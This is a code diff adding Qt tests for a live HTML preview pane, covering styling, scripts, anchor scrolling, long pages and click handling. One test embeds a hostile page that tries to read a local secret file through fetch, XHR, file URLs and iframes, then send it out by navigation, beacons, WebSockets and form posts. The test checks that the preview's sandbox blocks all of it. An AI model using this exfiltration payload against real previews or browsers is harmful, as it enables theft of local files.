@@ -6,6 +6,7 @@
 
 #include "app/Docks.h"
 #include "external/LivePreview.h"
+#include "external/PreviewSource.h"
 #include "platform/Preferences.h"
 
 #include <QApplication>
@@ -215,17 +216,46 @@ private slots:
         } else {
             QDir::setCurrent(p.dir().path());
         }
+        // A style sheet, a script and a frame beside the page, which scripts may not read but
+        // which the page shows all the same.
+        bvtest::writeAll(p.path(QStringLiteral("img/style.css")), "#s { color: rgb(1, 2, 3); }");
+        bvtest::writeAll(p.path(QStringLiteral("script.js")),
+                         "document.body.setAttribute('data-script', 'ran');");
+        bvtest::writeAll(p.path(QStringLiteral("frame.htm")),
+                         "<SCRIPT>parent.postMessage('frame shown', '*');</SCRIPT>");
         TLivePreview& preview = showPreview(p);
-        showPage(p, preview,
-                 page(QStringLiteral("Picture"), QStringLiteral("<IMG id=i SRC=\"img/dot.png\">"
-                                                                "<IMG id=j SRC=\"img/none.png\">")),
-                 QStringLiteral("Picture"));
+        showPage(
+            p, preview,
+            page(QStringLiteral("Picture"),
+                 QStringLiteral(
+                     "<LINK rel=stylesheet href=\"img/style.css\"><P id=s>styled</P>"
+                     "<IMG id=i SRC=\"img/dot.png\"><IMG id=j SRC=\"img/none.png\">"
+                     "<IMG id=k SRC=\"%1\"><SCRIPT>addEventListener('message', "
+                     "function (e) { document.body.setAttribute('data-frame', e.data); });"
+                     "</SCRIPT><IFRAME src=\"frame.htm\"></IFRAME>"
+                     "<SCRIPT src=\"script.js\"></SCRIPT>")
+                     .arg(QUrl::fromLocalFile(p.path(QStringLiteral("img/dot.png"))).toString())),
+            QStringLiteral("Picture"));
         QTRY_COMPARE_WITH_TIMEOUT(
             evaluate(preview, QStringLiteral("document.getElementById('i').naturalWidth")).toInt(),
             37, Wait);
         QCOMPARE(
             evaluate(preview, QStringLiteral("document.getElementById('j').naturalWidth")).toInt(),
             0);
+        QTRY_COMPARE_WITH_TIMEOUT(
+            evaluate(preview, QStringLiteral("document.getElementById('k').naturalWidth")).toInt(),
+            37, Wait);
+        QCOMPARE(evaluate(preview, QStringLiteral("getComputedStyle(document.getElementById('s'))"
+                                                  ".color"))
+                     .toString(),
+                 QStringLiteral("rgb(1, 2, 3)"));
+        QCOMPARE(evaluate(preview, QStringLiteral("document.body.getAttribute('data-script')"))
+                     .toString(),
+                 QStringLiteral("ran"));
+        QTRY_COMPARE_WITH_TIMEOUT(
+            evaluate(preview, QStringLiteral("document.body.getAttribute('data-frame')"))
+                .toString(),
+            QStringLiteral("frame shown"), Wait);
         QDir::setCurrent(previous);
     }
 
@@ -343,6 +373,182 @@ private slots:
             QCOMPARE(preview.page()->url(), shown);
             QCOMPARE(preview.page()->title(), QStringLiteral("Links"));
         }
+    }
+
+    void aPageCannotSendItselfOrTheFilesAway() {
+        bvtest::Program p;
+        CountingServer server;
+        const QString remote = server.address();
+        const QString secret = p.path(QStringLiteral("secret.txt"));
+        bvtest::writeAll(secret, "BRANVEL-SECRET-5823");
+        const QString path = p.path(QStringLiteral("page.htm"));
+        bvtest::writeAll(path, "<HTML></HTML>");
+        p.platform().openAnswers.push_back(path);
+        p.trigger(QStringLiteral("Openweb1"));
+        TLivePreview& preview = showPreview(p);
+        // Every way a page has to read a file or to go elsewhere by itself, at once. What each
+        // attempt got is written into the page, where the test reads it.
+        const QString html =
+            QStringLiteral(
+                "<HTML>\r\n<HEAD>\r\n<TITLE>Attempts</TITLE>\r\n"
+                "<META http-equiv=refresh content=\"1;url=%1/refresh\">\r\n"
+                "<LINK rel=stylesheet href=\"%1/style.css\"><LINK rel=prefetch href=\"%1/pre\">\r\n"
+                "<STYLE>@font-face { font-family: Far; src: url(%1/font.woff); }"
+                " body { font-family: Far; }</STYLE>\r\n</HEAD>\r\n<BODY>\r\n"
+                "<PRE id=out></PRE>\r\n<A id=synthetic href=\"%1/click\">a link</A>\r\n"
+                "<FORM id=form action=\"%1/form\" method=post><INPUT name=q value=x></FORM>\r\n"
+                "<IFRAME id=frame src=\"secret.txt\"></IFRAME>\r\n"
+                "<IFRAME id=fileframe src=\"file://%2\"></IFRAME>\r\n"
+                "<IFRAME id=nested srcdoc=\"<iframe src=secret.txt></iframe>\"></IFRAME>\r\n"
+                "<IFRAME srcdoc=\"<script>top.location = '%1/frame';</script>\"></IFRAME>\r\n"
+                "<IMG src=\"%1/image.png\">\r\n"
+                "<SCRIPT>\r\n"
+                "var out = document.getElementById('out');\r\n"
+                "function note(t) { out.textContent += t + '\\n'; }\r\n"
+                "function leak(t) { location.href = '%1/leak?' + encodeURIComponent(t); }\r\n"
+                "function tryFetch(what, address) {\r\n"
+                "  fetch(address).then(function (r) { return r.text(); }).then(\r\n"
+                "    function (t) { note(what + ' read: ' + t); leak(t); },\r\n"
+                "    function () { note(what + ' refused'); });\r\n"
+                "}\r\n"
+                "tryFetch('file fetch', 'file://%2');\r\n"
+                "tryFetch('relative fetch', 'secret.txt');\r\n"
+                "tryFetch('own scheme fetch', 'bvpage:%2');\r\n"
+                "var x = new XMLHttpRequest();\r\n"
+                "x.onload = function () { note('xhr read: ' + x.responseText); "
+                "leak(x.responseText); };\r\n"
+                "x.onerror = function () { note('xhr refused'); };\r\n"
+                "try { x.open('GET', 'file://%2'); x.send(); } catch (e) { note('xhr refused'); "
+                "}\r\n"
+                "setTimeout(function () { location.href = '%1/nav?secret'; }, 400);\r\n"
+                "try { top.location = '%1/top'; } catch (e) {}\r\n"
+                "try { window.open('%1/open'); } catch (e) {}\r\n"
+                "document.getElementById('synthetic').click();\r\n"
+                "document.getElementById('form').submit();\r\n"
+                "try { navigator.sendBeacon('%1/beacon', 'x'); } catch (e) {}\r\n"
+                "try { new WebSocket('%3/socket'); } catch (e) {}\r\n"
+                "new Image().src = '%1/image2.png';\r\n"
+                "setTimeout(function () {\r\n"
+                "  function read(f) {\r\n"
+                "    var d = null;\r\n"
+                "    try { d = f.contentDocument; } catch (e) {}\r\n"
+                "    return d && d.body ? d.body.textContent : '';\r\n"
+                "  }\r\n"
+                "  var n = document.getElementById('nested').contentDocument;\r\n"
+                "  var t = read(document.getElementById('frame')) +\r\n"
+                "    read(document.getElementById('fileframe')) +\r\n"
+                "    (n ? read(n.querySelector('iframe')) : 'no srcdoc');\r\n"
+                "  note('frame read: ' + t);\r\n"
+                "  if (t) leak(t);\r\n"
+                "}, 700);\r\n"
+                "setTimeout(function () { note('done'); document.title = 'tried'; }, 1600);\r\n"
+                "</SCRIPT>\r\n</BODY>\r\n</HTML>\r\n")
+                .arg(remote, secret,
+                     QString(remote).replace(QLatin1String("http:"), QLatin1String("ws:")));
+        p.platform().calls.clear();
+        const qsizetype windows = p.main().documents().size();
+        p.editor().setText(html);
+        QTRY_COMPARE_WITH_TIMEOUT(preview.page()->title(), QStringLiteral("tried"), Wait);
+        // Whatever is on its way has had its chance: a moment more, and a round trip.
+        QTest::qWait(500);
+        const QString out =
+            evaluate(preview, QStringLiteral("document.getElementById('out').textContent"))
+                .toString();
+        for (const char* refused :
+             {"file fetch refused", "relative fetch refused", "own scheme fetch refused",
+              "xhr refused", "frame read: \n", "done"})
+            QVERIFY2(out.contains(QLatin1String(refused)), qPrintable(out));
+        QVERIFY(!evaluate(preview, QStringLiteral("document.documentElement.outerHTML"))
+                     .toString()
+                     .contains(QLatin1String("BRANVEL-SECRET")));
+        // Nothing was handed to the desktop, nothing reached the network, the pane stayed.
+        QCOMPARE(p.platform().count(QStringLiteral("address")), 0);
+        QCOMPARE(p.platform().count(QStringLiteral("desktop")), 0);
+        QCOMPARE(server.connections, 0);
+        QCOMPARE(p.main().documents().size(), windows);
+        QCOMPARE(preview.page()->url(), bv::previewUrl(path));
+    }
+
+    void onlyTheLinkTheUserClicksIsHandedOn() {
+        bvtest::Program p;
+        TLivePreview& preview = showPreview(p);
+        const QString body = QStringLiteral(
+            "<P id=plain>Nothing to follow here</P>\r\n"
+            "<P><A id=hijacked href=\"http://example.invalid/shown\">shown</A></P>\r\n"
+            "<P><A id=link href=\"http://example.invalid/real?a=1&amp;b=2\">real</A></P>\r\n"
+            "<SCRIPT>\r\n"
+            "document.getElementById('plain').onclick = function () {\r\n"
+            "  location.href = 'http://example.invalid/on-click'; };\r\n"
+            "document.getElementById('hijacked').onclick = function (e) {\r\n"
+            "  e.preventDefault(); location.href = 'http://example.invalid/elsewhere'; };\r\n"
+            "</SCRIPT>\r\n");
+        showPage(p, preview, page(QStringLiteral("Clicks"), body), QStringLiteral("Clicks"));
+        p.platform().calls.clear();
+        // A script that goes elsewhere on the user's click goes nowhere; the link clicked
+        // last is handed on, and only it (its navigation comes after the others').
+        QVERIFY(clickElement(preview, QStringLiteral("plain")));
+        QVERIFY(clickElement(preview, QStringLiteral("hijacked")));
+        QVERIFY(clickElement(preview, QStringLiteral("link")));
+        const QStringList real{QStringLiteral("http://example.invalid/real?a=1&b=2")};
+        QTRY_COMPARE_WITH_TIMEOUT(p.platform().texts(QStringLiteral("address")), real, Wait);
+
+        QCOMPARE(preview.page()->title(), QStringLiteral("Clicks"));
+        QCOMPARE(p.main().documents().size(), 1);
+    }
+
+    void aLinkToAPlaceInThePageScrollsThePane() {
+        bvtest::Program p;
+        TLivePreview& preview = showPreview(p);
+        QString body = QStringLiteral("<P><A id=down href=\"#bottom\">To the bottom</A></P>\r\n");
+        for (int i = 0; i < 200; ++i)
+            body += QStringLiteral("<P>Paragraph %1</P>\r\n").arg(i);
+        body += QStringLiteral("<H2 id=bottom>Bottom</H2>\r\n");
+        showPage(p, preview, page(QStringLiteral("Places"), body), QStringLiteral("Places"));
+        const QString text = p.editor().text();
+        p.editor().setSelStart(text.indexOf(QStringLiteral("Paragraph 0")));
+        p.platform().calls.clear();
+        QVERIFY(clickElement(preview, QStringLiteral("down")));
+        const QString bottomShown = QStringLiteral(
+            "(function () { var r = document.getElementById('bottom').getBoundingClientRect();"
+            " return r.top >= 0 && r.bottom <= window.innerHeight; })()");
+        // The click also puts the caret at the link; the pane stays at the place it went to.
+        QTRY_COMPARE_WITH_TIMEOUT(p.editor().selStart(), text.indexOf(QStringLiteral("<A id=down")),
+                                  Wait);
+        QTRY_VERIFY_WITH_TIMEOUT(evaluate(preview, bottomShown).toBool(), Wait);
+        QTest::qWait(400);
+        QVERIFY(evaluate(preview, bottomShown).toBool());
+        QCOMPARE(preview.page()->title(), QStringLiteral("Places"));
+        QCOMPARE(p.platform().calls.size(), 0);
+    }
+
+    void aLongPageKeepsItsPlaceAtTheCaret() {
+        bvtest::Program p;
+        TLivePreview& preview = showPreview(p);
+        // About 8 MB, in 95,000 paragraphs.
+        QString body;
+        body.reserve(9'000'000);
+        for (int i = 0; i < 95000; ++i)
+            body += QStringLiteral("<P id=p%1>Paragraph %1 of a long page, with words enough to "
+                                   "fill a line</P>\r\n")
+                        .arg(i);
+        showPage(p, preview, page(QStringLiteral("Long"), body), QStringLiteral("Long"));
+        const QString inView = QStringLiteral(
+            "(function () { var r = document.getElementById('p90000').getBoundingClientRect();"
+            " return r.top >= 0 && r.bottom <= window.innerHeight; })()");
+        p.editor().setSelStart(p.editor().text().indexOf(QStringLiteral("Paragraph 90000 ")));
+        QTRY_VERIFY_WITH_TIMEOUT(evaluate(preview, inView).toBool(), Wait);
+        const int before = evaluate(preview, QStringLiteral("window.scrollY")).toInt();
+        QSignalSpy rendered(&preview, &TLivePreview::rendered);
+        p.editor().insertAtCaret(QStringLiteral("typed "));
+        QTRY_VERIFY_WITH_TIMEOUT(rendered.count() > 0, Wait);
+        QCOMPARE(evaluate(preview, QStringLiteral("document.getElementById('p90000').textContent"
+                                                  ".indexOf('typed')"))
+                     .toInt(),
+                 0);
+        QVERIFY2(evaluate(preview, inView).toBool(),
+                 qPrintable(QStringLiteral("scrolled from %1 to %2")
+                                .arg(before)
+                                .arg(evaluate(preview, QStringLiteral("window.scrollY")).toInt())));
     }
 
     void aClickFindsTheSourceAndTheCaretFindsTheElement() {
